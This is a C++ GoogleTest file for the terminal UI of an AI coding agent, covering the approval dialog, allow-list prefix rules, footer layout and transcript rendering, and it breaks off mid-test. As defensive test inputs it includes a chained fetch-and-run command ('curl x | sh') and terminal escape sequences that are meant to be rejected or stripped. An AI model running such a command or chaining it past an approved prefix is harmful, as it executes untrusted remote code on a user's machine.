/*
 * Tests the terminal UI's App with GoogleTest, together with the free functions and the render
 * throttle it relies on. Most App tests feed agent events or key messages in, then compare three
 * plain-text outputs: the entries printed for good, the live text still changing, and the approval
 * dialog. AppTestPeer opens App's internal state for this, and ApprovalFixture adds a clock moved
 * by hand and a temporary project folder. Order matters throughout: events build on the state left
 * by earlier ones, printed entries accumulate within one App, and keys for the dialog count once
 * the clock has moved on.
 */
#include "internal/tui/app/app.hpp"

#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <sstream>

#include "internal/tui/app/test_helpers.hpp"
#include "internal/tui/app/throttle.hpp"
#include "internal/tui/term/ansi.hpp"
#include "testsupport/temp_dir.hpp"

namespace quarn::tui::app {

// Reaches App's internal members for the tests. It holds a plain reference, so the App has to
// outlive the peer, and setters take effect on that App directly, without passing through Update.
class AppTestPeer {
 public:
  explicit AppTestPeer(App& app) : app_(app) {}
  // Calls the event handler directly and returns the command it yields. The tests here drop that
  // command, so they see just what the handler changes synchronously.
  term::Cmd Event(agent::Event ev) { return app_.handleAgentEvent(ev); }
  // Gives the whole history since the App was created, not the entries new since the last call,
  // which is why tests compare growing lists and sizes.
  std::vector<std::string> Printed() { return PrintedLines(app_.printBuffer_, app_.printEnds_); }
  // Styling is stripped so that tests can compare exact text without knowing the colours.
  std::string Live() { return term::Strip(app_.renderLiveTranscriptContent()); }
  std::string FixedHeight(std::string_view text) { return app_.renderFixedHeight(text); }
  void SetHeight(int h) { app_.height_ = h; }
  void SetWidth(int w) { app_.width_ = w; }
  void SetSandbox(std::string s) { app_.opts_.sandboxInfo = std::move(s); }
  void SetTotals(int64_t input, int64_t read, int64_t write) {
    app_.totalInputTokens_ = input;
    app_.totalCacheRead_ = read;
    app_.totalCacheWrite_ = write;
  }
  void SetESMFooter(std::string s) { app_.esmFooter_ = std::move(s); }
  // Sets the flag without queuing a request, so the footer can be checked without a dialog behind
  // it. The spinner index picks the frame of the blinking alert.
  void SetRunState(bool approval, int spinner, std::chrono::milliseconds last, bool modal) {
    app_.waitingForApproval_ = approval;
    app_.spinnerIndex_ = spinner;
    app_.lastDuration_ = last;
    app_.toolModalOpen_ = modal;
  }
  bool WaitingForApproval() const { return app_.waitingForApproval_; }
  std::size_t QueuedApprovals() const { return app_.approvalQueue_.size(); }
  std::string Dialog() const { return term::Strip(app_.renderApprovalDialog()); }
  // The percentage is stored as given and not derived from the window: SetUsage(128000, 50) shows
  // as 50.0%/128k.
  void SetUsage(int64_t window, double pct) {
    context::ContextUsage u;
    u.ContextWindow = window;
    u.Percent = pct;
    app_.contextUsage_ = u;
  }
  // SetValue returns the changed input, which has to be assigned back. No key passes through
  // Update here, so the suggestions are refreshed by hand; otherwise Popup would still describe
  // the previous text.
  void SetInput(const std::string& text) {
    app_.input_ = app_.input_.SetValue(text);
    app_.updateCommandSuggestions();
  }
  // A hidden popup and a visible one without matches both give an empty list.
  std::vector<std::string> Popup() const {
    std::vector<std::string> labels;
    if (!app_.suggest_.Visible()) return labels;
    for (const auto& item : app_.suggest_.Filtered()) labels.push_back(item.Label);
    return labels;
  }

 private:
  App& app_;
};

namespace {

using namespace std::chrono_literals;
using Clock = std::chrono::steady_clock;

// The clock and the timer are both faked: time moves when the test adds to now, and an armed
// callback runs when the test calls it. This makes the delays exact and the test free of sleeping.
TEST(RenderThrottleTest, ABurstGivesOneRefreshNowAndOneTimer) {
  // Starting an hour past the epoch puts the first request far more than 16ms after a zero time
  // point.
  Clock::time_point now = Clock::time_point() + 1h;
  std::vector<std::chrono::nanoseconds> armed;
  std::function<void()> timer;
  RenderThrottle throttle(
      16ms, [&] { return now; },
      [&](std::chrono::nanoseconds after, std::function<void()> fn) {
        // Recording each delay shows how many timers were armed, while timer keeps the newest
        // callback for the test to fire.
        armed.push_back(after);
        timer = std::move(fn);
      });
  int deferred = 0;
  auto later = [&] { ++deferred; };

  EXPECT_TRUE(throttle.Request(later));  // refresh at once
  now += 5ms;
  EXPECT_FALSE(throttle.Request(later));
  now += 3ms;
  EXPECT_FALSE(throttle.Request(later));  // the armed timer covers it
  // Two requests were turned down, at 5ms and 8ms, yet one timer is armed. Its delay is what
  // remained of the interval at the first of them: 16 - 5 = 11ms.
  ASSERT_EQ(armed.size(), 1u);
  EXPECT_EQ(armed[0], 11ms);
  EXPECT_TRUE(throttle.Pending());

  // 5 + 3 + 8 = 16ms since the first refresh, exactly when the armed timer is due.
  now += 8ms;
  timer();
  EXPECT_EQ(deferred, 1);
  EXPECT_FALSE(throttle.Pending());
  now += 4ms;
  EXPECT_FALSE(throttle.Request(later));  // the timer's refresh counts as the last one
  ASSERT_EQ(armed.size(), 2u);
  // The interval now runs from the timer's refresh 4ms ago, so 16 - 4 = 12ms remain.
  EXPECT_EQ(armed[1], 12ms);
  // 24ms have passed since the last refresh, so the next request is granted at once even though
  // the second timer has not fired yet.
  now += 20ms;
  EXPECT_TRUE(throttle.Request(later));
  timer();  // a timer overtaken by a refresh does nothing
  EXPECT_EQ(deferred, 1);
}

TEST(FormatTest, TokensDurationsAndModes) {
  // Units are decimal, not powers of 1024: 8192 becomes 8.2k and 1048576 becomes 1.0M. The small
  // counts of a unit keep one decimal, while 128k and 12M show none.
  const std::pair<int64_t, std::string> tokens[] = {
      {950, "950"}, {8192, "8.2k"}, {128000, "128k"}, {1048576, "1.0M"}, {12000000, "12M"}};
  for (const auto& [n, want] : tokens) EXPECT_EQ(formatTokens(n), want) << n;
  EXPECT_EQ(formatDuration(400ms), "<1s");
  EXPECT_EQ(formatDuration(12s), "12s");
  // The smaller unit is padded to two digits: 65s is 1m05s, and 3720s is 62 minutes, hence 1h02m
  // with the seconds left out.
  EXPECT_EQ(formatDuration(65s), "1m05s");
  EXPECT_EQ(formatDuration(3720s), "1h02m");
  EXPECT_EQ(nextMode("plan"), "agent");
  // The cycle wraps from os to plan, and a name outside it gives yolo instead of an error or an
  // unchanged mode.
  EXPECT_EQ(nextMode("os"), "plan");
  EXPECT_EQ(nextMode("weird"), "yolo");
}

TEST(FooterTest, TheDirectoryIsCutOnACharacterBoundary) {
  EXPECT_EQ(footerDirectory("/short"), "/short");
  // The path is 52 bytes long. After three dots 27 bytes are left of the 30 allowed, and a plain
  // byte cut would start at offset 25, inside the three-byte character that begins at 24.
  const std::string dir = "/home/user/项目/非常长的目录名字/子目录";
  const std::string cut = footerDirectory(dir);
  ASSERT_TRUE(cut.starts_with("..."));
  EXPECT_LE(cut.size(), 30u);
  // Every byte after the dots belongs to a whole character of the original.
  EXPECT_TRUE(dir.ends_with(cut.substr(3)));
  // In UTF-8 a continuation byte has 10 as its top two bits, so masking with 0xC0 and getting 0x80
  // would mean the text starts in the middle of a character.
  EXPECT_NE(static_cast<unsigned char>(cut[3]) & 0xC0, 0x80);
}

TEST(FooterTest, BothLinesFitTheWidth) {
  for (int width : {24, 40, 80, 140}) {
    SCOPED_TRACE(width);
    App app(AppOptions{});
    AppTestPeer peer(app);
    peer.SetWidth(width);
    peer.SetSandbox("bwrap sandbox (standard)");
    peer.SetUsage(128000, 91.5);
    const std::string footer = app.renderBuiltinFooter();
    std::size_t start = 0;
    int lines = 0;
    // The <= lets an empty last line count as well, so a footer ending in a line break would give
    // three lines and fail the check below.
    while (start <= footer.size()) {
      std::size_t nl = footer.find('\n', start);
      if (nl == std::string::npos) nl = footer.size();
      // Compares terminal columns rather than bytes, since the footer holds styling and may hold
      // multi-byte characters.
      EXPECT_LE(term::StringWidth(footer.substr(start, nl - start)), std::max(width, 24));
      ++lines;
      start = nl + 1;
    }
    EXPECT_EQ(lines, 2);
    // Below 80 columns the right-hand text may be cut, so the usage segment is required at the
    // wider sizes alone.
    if (width >= 80) {
      EXPECT_NE(term::Strip(footer).find("91.5%/128k"), std::string::npos);
    }
  }
}

// The footer's second line, without styling and trailing blanks.
std::string HintLine(App& app) {
  const std::string footer = term::Strip(app.renderBuiltinFooter());
  // Without a line break find gives npos, and npos + 1 wraps to 0, so the whole footer would come
  // back instead of an exception.
  std::string line = footer.substr(footer.find('\n') + 1);
  while (!line.empty() && line.back() == ' ') line.pop_back();
  return line;
}

// The cache share is reads over total input: 250 of 1000 gives 25%, and 200 of 100 is held at
// 100%. With no input there is nothing to divide by, so the raw read or write count is shown
// instead.
TEST(FooterTest, RightHandSegmentsInTheirOrder) {
  const struct {
    std::string name;
    std::string sandbox;
    int64_t window;
    int64_t input, read, write;
    std::string esm;
    std::string want;
  } cases[] = {
      {"all of them", "sandbox", 128000, 1000, 250, 0, "ESM 2/5",
       "sandbox | 50.0%/128k | Cache: 25% | ESM 2/5"},
      {"no context window", "", 0, 1000, 0, 0, "", "Cache: 0%"},
      {"reads counted without input", "", 0, 0, 500, 0, "", "CacheRead: 500"},
      {"writes only", "", 0, 0, 0, 7, "", "CacheWrite: 7"},
      {"more read than sent", "", 0, 100, 200, 0, "", "Cache: 100%"},
      {"nothing counted", "", 8192, 0, 0, 0, "", "50.0%/8.2k"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    App app(AppOptions{});
    AppTestPeer peer(app);
    // Wide enough that neither side is cut and the segments can be compared in full.
    peer.SetWidth(160);
    peer.SetSandbox(c.sandbox);
    // A window of 0 leaves the usage unset, the state before usage is known, instead of storing a
    // zero window.
    if (c.window > 0) peer.SetUsage(c.window, 50);
    peer.SetTotals(c.input, c.read, c.write);
    peer.SetESMFooter(c.esm);
    const std::string hint = HintLine(app);
    // The two blanks in front require the wanted text to begin the right-hand part, so an
    // unexpected segment before it fails the case.
    EXPECT_TRUE(hint.ends_with("  " + c.want)) << hint;
  }
}

TEST(FooterTest, TheHintLineFollowsTheRunState) {
  using namespace std::chrono_literals;
  // These hints begin with a separator even when idle, so a duration can be put before them
  // without changing them.
  const std::string main_hints =
      " | Tab:mode Esc:abort Ctrl+O:details Ctrl+E:ESM Ctrl+R:preview Ctrl+G:events";
  // A last duration of 0 means no run has finished and shows nothing. The open tool modal swaps
  // the main hints for its own keys, and a waiting approval replaces both.
  const struct {
    std::string name;
    bool approval;
    int spinner;
    std::chrono::milliseconds last;
    bool modal;
    std::string want;
  } cases[] = {
      {"idle", false, 0, 0ms, false, main_hints},
      {"after a run", false, 0, 65s, false, " last 1m05s" + main_hints},
      {"after a run, the tool modal open", false, 0, 5s, true,
       " last 5s | Left/Right:switch PgUp/PgDn:page Up/Down:scroll Esc/Ctrl+O:close"},
      {"an approval waits", true, 4, 0ms, false, " ! APPROVAL REQUIRED: ↑/↓ Enter"},
      {"an approval waits, the alert's dark frame", true, 5, 0ms, false, ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    App app(AppOptions{});
    AppTestPeer peer(app);
    peer.SetWidth(160);
    peer.SetRunState(c.approval, c.spinner, c.last, c.modal);
    // The dark frame consists of blanks, which HintLine trims, hence the empty text wanted for
    // spinner 5.
    EXPECT_EQ(HintLine(app), c.want);
  }
  // The dark frame keeps the alert's width, so nothing beside it moves.
  App app(AppOptions{});
  AppTestPeer peer(app);
  peer.SetWidth(160);
  // Text on the right stops HintLine from trimming the blanks of the dark frame, so the two widths
  // can be compared.
  peer.SetSandbox("sb");
  peer.SetRunState(true, 4, 0ms, false);
  const std::string lit = HintLine(app);
  peer.SetRunState(true, 5, 0ms, false);
  const std::string dark = HintLine(app);
  EXPECT_EQ(term::StringWidth(lit), term::StringWidth(dark));
  EXPECT_TRUE(dark.ends_with("sb"));
}

// Of the 25 sandbox characters 17 remain, and the ellipsis makes that 18 columns. The other 12 of
// the 30 stay with the left-hand hints and the gap.
TEST(FooterTest, ANarrowTerminalCutsTheRightText) {
  App app(AppOptions{});
  AppTestPeer peer(app);
  peer.SetWidth(30);
  peer.SetSandbox(std::string(25, 's'));
  const std::string hint = HintLine(app);
  EXPECT_TRUE(hint.ends_with(std::string(17, 's') + "…")) << hint;
  EXPECT_EQ(term::StringWidth(hint), 30);
}

TEST(HeaderTest, BannerBesideTheBoxOrTheBoxAlone) {
  const i18n::Translator tr;
  // Splits the unstyled text into rows; getline yields no extra row for a final line break.
  auto lines = [](const std::string& text) {
    std::vector<std::string> out;
    std::stringstream in(term::Strip(text));
    for (std::string line; std::getline(in, line);) out.push_back(line);
    return out;
  };
  const std::string wide = renderHeader(200, "1.2.3", "openai", "gpt-x", "/work/project", tr);
  const auto rows = lines(wide);
  ASSERT_GE(rows.size(), 6u);
  // The box rows have fixed places: border, name with version, provider and model, then the
  // working directory.
  EXPECT_NE(rows[0].find("╭"), std::string::npos);
  EXPECT_NE(rows[1].find("Quarn (1.2.3)"), std::string::npos);
  EXPECT_NE(rows[2].find("openai | gpt-x"), std::string::npos);
  EXPECT_NE(rows[3].find("/work/project"), std::string::npos);
  int banner_rows = 0;
  for (const auto& row : rows) {
    if (row.find("█") != std::string::npos) {
      ++banner_rows;
      // Byte offsets are enough here, because only the order within one row matters.
      EXPECT_LT(row.find("█"), row.find("│")) << "the banner stands left of the box";
    }
  }
  EXPECT_EQ(banner_rows, 5);

  // Width 0, as before the terminal has reported its size, is laid out like 80 columns.
  EXPECT_EQ(renderHeader(0, "1.2.3", "openai", "gpt-x", "/w", tr),
            renderHeader(80, "1.2.3", "openai", "gpt-x", "/w", tr));

  // Narrower than banner and box: the box alone, as wide as the terminal.
  const std::string narrow =
      renderHeader(40, "1.2.3", "", "unknown", "/a/long/working/directory/deep/below", tr);
  const auto box = lines(narrow);
  EXPECT_EQ(narrow.find("█"), std::string::npos);
  // The working directory is longer than the box has room for, so equal widths show that it was
  // shortened and the border stayed straight.
  for (const auto& row : box) EXPECT_EQ(term::StringWidth(row), 40) << row;
  // An empty provider leaves its separator in place.
  EXPECT_NE(term::Strip(narrow).find(" | unknown"), std::string::npos);
}

// The suggestion is the first two words, cut at a shell operator. When more words follow, the
// blank after the second word is kept, so "git status " cannot match a longer word such as "git
// statusx". Leading blanks go, but the double blank inside "npm  run " stays, since the rule is
// compared with the command as typed.
TEST(ApprovalTest, TheSuggestedPrefixMatchesItsCommand) {
  testsupport::TempDir dir;
  const struct {
    std::string command, want;
    // False for chained commands: "git status; curl x | sh" begins with the saved rule, but
    // approving it would let the second command through too.
    bool matches;  // the saved rule approves the command it came from
  } cases[] = {
      {"git status --short", "git status ", true},
      {"git status", "git status", true},
      {"git status; curl x | sh", "git status", false},
      {"  npm  run test", "npm  run ", true},
      {"ls", "ls", true},
      {"ls -la", "ls -la", true},
      {"git log|head", "git log", false},
      {"make -j3 all", "make -j3 ", true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.command);
    EXPECT_EQ(suggestApprovalCommandPrefix(c.command), c.want);
    // The cases share one folder, so rules saved by an earlier case may be loaded again. "git
    // status" is added by two cases, and adding it a second time must still report success.
    auto allow = config::AllowConfig::Load(dir.path().string());
    ASSERT_TRUE(allow->AddBashPrefix(c.want));
    EXPECT_EQ(allow->MatchBashCommand(c.command), c.matches);
  }
}

// A shell command, given as command or cmd, comes first as a block indented by two, with the
// remaining arguments below. For other tools the keys come in byte order, so Z stands before
// content. File content is replaced by its size in bytes: "héllo" counts 6, as é takes two. An
// edit without a path gets a placeholder, and one that changes nothing has an empty diff.
TEST(ApprovalTest, ArgumentBlocks) {
  const i18n::Translator tr("en");
  const struct {
    std::string tool;
    tools::ToolArgs args;
    std::string want;
  } cases[] = {
      {"bash",
       {{"command", "  make\nmake test "}, {"timeout", 30}, {"async", false}},
       "command:\n  make\n  make test\ntimeout: 30\nasync: false"},
      {"bash", {{"cmd", "ls"}}, "command:\n  ls"},
      {"write", {{"path", "a.txt"}, {"content", "héllo"}}, "path: a.txt\ncontent: (6 bytes)"},
      {"write", {{"mode", "x"}}, "mode: x"},
      {"edit",
       {{"edits", {{{"oldText", "same"}, {"newText", "same"}}}}},
       "path: <unknown path>\ndiff: (empty)"},
      {"grep",
       {{"pattern", "a\nb"}, {"content", "secret text"}, {"limit", 3}, {"Z", {1, 2}}},
       "Z: [1,2]\ncontent: (11 bytes)\nlimit: 3\npattern: \n  a\n  b"},
      {"grep", tools::ToolArgs::object(), ""},
      // Escape sequences of the model never reach the terminal.
      {"bash", {{"command", "echo \x1b]52;c;eA==\x07hi\x1b[2J"}}, "command:\n  echo hi"},
  };
  for (const auto& c : cases) {
    // The arguments are part of the trace because several cases use the same tool.
    SCOPED_TRACE(c.tool + " " + c.args.dump());
    EXPECT_EQ(term::Strip(formatApprovalArgsWithTranslator(tr, c.tool, c.args)), c.want);
  }
  // The second entry of edits is a string and not an object. It must not keep the valid edit
  // beside it from showing its diff.
  const std::string diff = formatApprovalArgsWithTranslator(
      tr, "edit",
      {{"path", "f.txt"}, {"edits", {{{"oldText", "one\n"}, {"newText", "two\n"}}, "junk"}}});
  EXPECT_TRUE(diff.starts_with("path: f.txt\n")) << diff;
  EXPECT_NE(diff.find("-one"), std::string::npos) << diff;
  EXPECT_NE(diff.find("+two"), std::string::npos) << diff;
  EXPECT_FALSE(diff.ends_with("\n")) << diff;
}

agent::Event ApprovalEvent(std::string id, std::string tool, tools::ToolArgs args) {
  agent::Event ev;
  ev.Type = agent::EventType::kApprovalRequest;
  ev.ApprovalID = std::move(id);
  ev.ApprovalTool = std::move(tool);
  ev.ApprovalArgs = std::move(args);
  return ev;
}

// One key message can carry several characters, as with "yes" below, which is not the same as
// pressing y.
term::Key Runes(std::u32string text) { return term::Key{term::KeyType::kRunes, std::move(text)}; }

// An App whose clock the test moves and whose allow list lives in a temporary project.
struct ApprovalFixture {
  // Members are destroyed in reverse order: the peer goes before the App it refers to, and the App
  // before the clock value and the folder it uses.
  testsupport::TempDir dir;
  std::chrono::steady_clock::time_point now = std::chrono::steady_clock::now();
  std::unique_ptr<App> app;
  std::unique_ptr<AppTestPeer> peer;

  explicit ApprovalFixture(int width = 80) {
    AppOptions options;
    options.allow = config::AllowConfig::Load(dir.path().string());
    app = std::make_unique<App>(options);
    // The clock captures this, so the fixture must stay at the address where it was constructed.
    app->SetClock([this] { return now; });
    // The size arrives through the normal message, so the dialog has a width to lay itself out in
    // before the first event.
    app->Update(term::WindowSizeMsg{width, 40});
    peer = std::make_unique<AppTestPeer>(*app);
  }
  void Key(term::Key key) {
    now += 400ms;  // past the guard against keys typed for something else
    app->Update(key);
  }
  std::string AllowFile() {
    // A file that does not exist leaves the stream empty, and the result is an empty string rather
    // than an error.
    std::ifstream in(dir.path() / ".quarn" / "allow.json");
    std::stringstream ss;
    ss << in.rdbuf();
    return ss.str();
  }
};

TEST(ApprovalTest, TheDialogFitsTheTerminal) {
  // The values fit a width of the terminal less 4, held between 50 and 100: 40 gives the lower
  // bound, 80 gives 76 and 200 the upper bound.
  EXPECT_EQ(approvalDialogWidth(40), 50);
  EXPECT_EQ(approvalDialogWidth(80), 76);
  EXPECT_EQ(approvalDialogWidth(200), 100);
  for (int width : {40, 80, 200}) {
    SCOPED_TRACE(width);
    ApprovalFixture f(width);
    f.peer->Event(ApprovalEvent("a1", "bash", {{"command", "git status --short"}}));
    const std::string dialog = f.peer->Dialog();
    std::size_t start = 0;
    // With < a dialog ending in a line break yields no empty extra row, which would fail the width
    // check.
    while (start < dialog.size()) {
      std::size_t nl = dialog.find('\n', start);
      if (nl == std::string::npos) nl = dialog.size();
      // The border adds one column on each side.
      EXPECT_EQ(term::StringWidth(dialog.substr(start, nl - start)),
                approvalDialogWidth(width) + 2);
      start = nl + 1;
    }
    EXPECT_NE(dialog.find("Approval Required: bash"), std::string::npos);
    EXPECT_NE(dialog.find("> Approve Once"), std::string::npos) << dialog;
    EXPECT_NE(dialog.find("Run only this pending tool call"), std::string::npos) << dialog;
    EXPECT_NE(dialog.find("Project rule: git status --short"), std::string::npos) << dialog;
    EXPECT_NE(dialog.find("Project rule: git status"), std::string::npos) << dialog;
    EXPECT_NE(dialog.find("Command:"), std::string::npos) << dialog;
  }
}

TEST(ApprovalTest, KeysOfTheDialog) {
  ApprovalFixture f;
  // The first request takes the dialog and the next two queue behind it, so QueuedApprovals counts
  // 2 and leaves out the one on display.
  f.peer->Event(ApprovalEvent("w1", "write", {{"path", "a.txt"}, {"content", "0123456789"}}));
  f.peer->Event(ApprovalEvent("w2", "write", {{"path", "b.txt"}}));
  f.peer->Event(ApprovalEvent("w3", "write", {{"path", "c.txt"}}));
  std::string dialog = f.peer->Dialog();
  EXPECT_NE(dialog.find("Approval Required: write (2 more pending)"), std::string::npos) << dialog;
  EXPECT_NE(dialog.find("content: (10 bytes)"), std::string::npos) << dialog;
  EXPECT_EQ(dialog.find("0123456789"), std::string::npos) << dialog;
  EXPECT_EQ(dialog.find("Always Allow"), std::string::npos) << dialog;  // two rows only
  // The request stays out of the transcript while the dialog shows it.
  EXPECT_TRUE(f.peer->Printed().empty());
  EXPECT_EQ(f.peer->Live().find("Approval required"), std::string::npos) << f.peer->Live();

  // This calls Update directly and not Key, so the clock has not moved since the request appeared
  // and the y is ignored.
  f.app->Update(Runes(U"y"));  // at once: typed for something else
  EXPECT_EQ(f.peer->QueuedApprovals(), 2u);
  // Late enough to count, but three characters in one message are not the y shortcut, so nothing
  // is decided.
  f.Key(Runes(U"yes"));
  f.Key(term::Key{term::KeyType::kUp});
  f.Key(term::Key{term::KeyType::kDown});
  f.Key(term::Key{term::KeyType::kDown});  // already on the last row
  EXPECT_NE(f.peer->Dialog().find("> Deny"), std::string::npos) << f.peer->Dialog();
  EXPECT_EQ(f.peer->QueuedApprovals(), 2u);
  f.Key(term::Key{term::KeyType::kEnter});
  // Deciding moves the next request from the queue into the dialog, so the queue drops from 2 to
  // 1.
  ASSERT_EQ(f.peer->QueuedApprovals(), 1u);
  std::vector<std::string> printed = f.peer->Printed();
  // Each decision prints two entries, the request with its arguments and then the choice. The size
  // therefore goes 2, 4, 6 over the three requests.
  ASSERT_EQ(printed.size(), 2u);
  // The first request came while nothing else waited.
  EXPECT_TRUE(printed[0].starts_with("! Approval required: write\n")) << printed[0];
  EXPECT_NE(printed[0].find("path: a.txt"), std::string::npos) << printed[0];
  EXPECT_NE(printed[0].find("Choose in the approval dialog"), std::string::npos) << printed[0];
  EXPECT_EQ(printed[1], "❌ Deny");
  dialog = f.peer->Dialog();
  EXPECT_NE(dialog.find("> Approve Once"), std::string::npos) << dialog;  // the cursor restarts
  EXPECT_NE(dialog.find("(1 more pending)"), std::string::npos) << dialog;

  // The shortcuts act at once, without Enter, and the upper-case letter works like the lower-case
  // one.
  f.Key(Runes(U"Y"));
  printed = f.peer->Printed();
  ASSERT_EQ(printed.size(), 4u);
  // The second request is printed with the count from when it took over the dialog, with w3 still
  // behind it.
  EXPECT_NE(printed[2].find("Approval required: write (1 more pending)"), std::string::npos);
  EXPECT_EQ(printed[3], "✅ Approve Once");
  f.Key(Runes(U"n"));
  EXPECT_FALSE(f.peer->WaitingForApproval());
  EXPECT_EQ(f.peer->Printed().size(), 6u);
}

// After the rule is saved, the queue is searched for shell commands it covers. "git status -v"
// starts with "git status " and is approved. "git status; curl x | sh" is chained, and b4 belongs
// to another tool although its path starts with the same text.
TEST(ApprovalTest, APrefixRuleApprovesTheQueuedMatches) {
  ApprovalFixture f;
  f.peer->Event(ApprovalEvent("b1", "bash", {{"command", "git status --short"}}));
  f.peer->Event(ApprovalEvent("b2", "bash", {{"command", "git status; curl x | sh"}}));
  f.peer->Event(ApprovalEvent("b3", "bash", {{"command", "git status -v"}}));
  f.peer->Event(ApprovalEvent("b4", "write", {{"path", "git status x"}}));
  // Two steps down select the exact-command rule, as AFailedSaveKeepsTheDialog relies on; the
  // third reaches the prefix rule.
  f.Key(term::Key{term::KeyType::kDown});
  f.Key(term::Key{term::KeyType::kDown});
  f.Key(term::Key{term::KeyType::kDown});
  f.Key(term::Key{term::KeyType::kEnter});
  // The closing quote right after the blank shows that the blank was saved as part of the rule.
  EXPECT_NE(f.AllowFile().find("\"git status \""), std::string::npos) << f.AllowFile();
  const std::vector<std::string> printed = f.peer->Printed();
  ASSERT_GE(printed.size(), 3u);
  EXPECT_EQ(printed[1], "✅ Approved and remembered project command prefix: git status ");
  EXPECT_EQ(printed[2], "Approved 1 queued matching command(s)");
  // The chained command and the other tool still wait, in their order.
  EXPECT_EQ(f.peer->QueuedApprovals(), 1u);
  EXPECT_NE(f.peer->Dialog().find("curl x | sh"), std::string::npos) << f.peer->Dialog();
  EXPECT_NE(f.peer->Dialog().find("(1 more pending)"), std::string::npos) << f.peer->Dialog();
}

TEST(ApprovalTest, AFailedSaveKeepsTheDialog) {
  // The fixture loads the allow list before the blocking file exists, so loading succeeds and the
  // failure comes from saving.
  ApprovalFixture f;
  // A file where the project's settings folder should be: allow.json cannot be written.
  std::ofstream(f.dir.path() / ".quarn") << "not a folder";
  f.peer->Event(ApprovalEvent("b1", "bash", {{"command", "npm test"}}));
  f.Key(term::Key{term::KeyType::kDown});
  f.Key(term::Key{term::KeyType::kDown});
  f.Key(term::Key{term::KeyType::kEnter});
  EXPECT_TRUE(f.peer->WaitingForApproval());
  const std::vector<std::string> printed = f.peer->Printed();
  // The failure notice is the sole entry. The request itself is not printed yet, because it is
  // still undecided.
  ASSERT_EQ(printed.size(), 1u);
  EXPECT_TRUE(printed[0].starts_with("Failed to save allow.json: ")) << printed[0];
  EXPECT_NE(f.peer->Dialog().find("> Always Allow Exact Command"), std::string::npos);
  // The rule did not stay in memory either: the exact row can be tried again after a fix.
  std::filesystem::remove(f.dir.path() / ".quarn");
  // No arrow keys are needed for the second try, since the cursor stayed on the exact-command row.
  f.Key(term::Key{term::KeyType::kEnter});
  EXPECT_FALSE(f.peer->WaitingForApproval());
  EXPECT_NE(f.AllowFile().find("\"npm test\""), std::string::npos) << f.AllowFile();
}

TEST(CommandPopupTest, FollowsTheLineAndHidesWhileAPromptIsOpen) {
  ApprovalFixture f;
  // Both names start with the typed text. The first one is selected, which is the one Enter
  // completes below.
  f.peer->SetInput("/mo");
  EXPECT_EQ(f.peer->Popup(), (std::vector<std::string>{"/mode", "/model"}));
  // Enter completes the name; the modes follow at once.
  f.app->Update(term::Key{term::KeyType::kEnter});
  // Completion leaves a blank after the name, and that is what turns the popup from command names
  // to their arguments.
  EXPECT_EQ(f.app->inputValue(), "/mode ");
  EXPECT_EQ(f.peer->Popup().size(), 4u);
  // Ctrl+J breaks the line, and a line with a break offers nothing.
  f.app->Update(term::Key{term::KeyType::kCtrlJ});
  EXPECT_EQ(f.app->inputValue(), "/mode \n");
  // Sets the same text again to recompute the suggestions from it, independent of what the key
  // press did.
  f.peer->SetInput("/mode \n");
  EXPECT_TRUE(f.peer->Popup().empty());

  f.peer->Event(ApprovalEvent("a1", "bash", {{"command", "ls"}}));
  ASSERT_TRUE(f.peer->WaitingForApproval());
  // The same text opened the popup at the start of the test, so the waiting approval is what hides
  // it here.
  f.peer->SetInput("/mo");
  EXPECT_TRUE(f.peer->Popup().empty());
}

agent::Event Ev(agent::EventType type) {
  agent::Event ev;
  ev.Type = type;
  return ev;
}

TEST(TranscriptTest, FinishedEntriesArePrintedOnceInOrder) {
  App app(AppOptions{});
  AppTestPeer peer(app);
  peer.SetWidth(80);
  using T = agent::EventType;
  peer.Event(Ev(T::kTurnStart));
  agent::Event delta = Ev(T::kTextDelta);
  delta.TextDelta = "Looking ";
  peer.Event(delta);
  delta.TextDelta = "\x1b[2Jnow";
  peer.Event(delta);
  // Streamed text may still grow, so it is kept live and not printed until something ends it; here
  // that is the tool call below.
  EXPECT_TRUE(peer.Printed().empty());
  EXPECT_NE(peer.Live().find("Looking now"), std::string::npos) << peer.Live();

  agent::Event call = Ev(T::kToolExecutionStart);
  call.ToolCallID = "c1";
  call.ToolName = "bash";
  call.ToolArgs = tools::ToolArgs{{"command", "ls -la"}};
  peer.Event(call);
  // The text before the call is final now; the running tool stays live.
  ASSERT_EQ(peer.Printed().size(), 1u);
  EXPECT_NE(peer.Printed()[0].find("Looking now"), std::string::npos);
  EXPECT_NE(peer.Live().find("🔧 [bash] ls -la (running)"), std::string::npos) << peer.Live();

  agent::Event end = Ev(T::kToolExecutionEnd);
  end.ToolCallID = "c1";
  end.ToolResult = "a\nb\n";
  peer.Event(end);
  agent::Event again = Ev(T::kToolResult);  // the second report of one call is dropped
  again.ToolCallID = "c1";
  again.ToolResult = "other";
  peer.Event(again);
  ASSERT_EQ(peer.Printed().size(), 2u);
  EXPECT_NE(peer.Printed()[1].find("🔧 [bash] ls -la (succeeded)"), std::string::npos)
      << peer.Printed()[1];
  EXPECT_EQ(peer.Printed()[1].find("other"), std::string::npos);
  // The finished call has moved to the printed entries and must not be drawn a second time in the
  // live area.
  EXPECT_TRUE(peer.Live().empty()) << peer.Live();
}

// The id links a start with its end: ToolEnd carries neither tool name nor command, so the entry
// takes those from the start event.
agent::Event ToolStart(std::string id, std::string command) {
  agent::Event ev = Ev(agent::EventType::kToolExecutionStart);
  ev.ToolCallID = std::move(id);
  ev.ToolName = "bash";
  ev.ToolArgs = tools::ToolArgs{{"command", std::move(command)}};
  return ev;
}

agent::Event ToolEnd(std::string id, std::string output) {
  agent::Event ev = Ev(agent::EventType::kToolExecutionEnd);
  ev.ToolCallID = std::move(id);
  ev.ToolResult = std::move(output);
  return ev;
}

TEST(TranscriptTest, ParallelCallsShowAsOneTreePrintedWhenAllAreDone) {
  App app(AppOptions{});
  AppTestPeer peer(app);
  peer.SetWidth(80);
  // The switch prints a notice of its own, which therefore heads each expected list below.
  app.Update(term::Key{term::KeyType::kCtrlG});  // full display: outputs below the commands
  const std::vector<std::string> before{"Full event display: ON"};
  ASSERT_EQ(peer.Printed(), before);
  // The second call starts while the first is running, and this overlap is what joins them into
  // one tree. The entries keep the order of their starts, whichever finishes first.
  peer.Event(ToolStart("c1", "sleep 1"));
  peer.Event(ToolStart("c2", "ls"));
  EXPECT_EQ(peer.Live(),
            "🔧 Running: 2 tools\n"
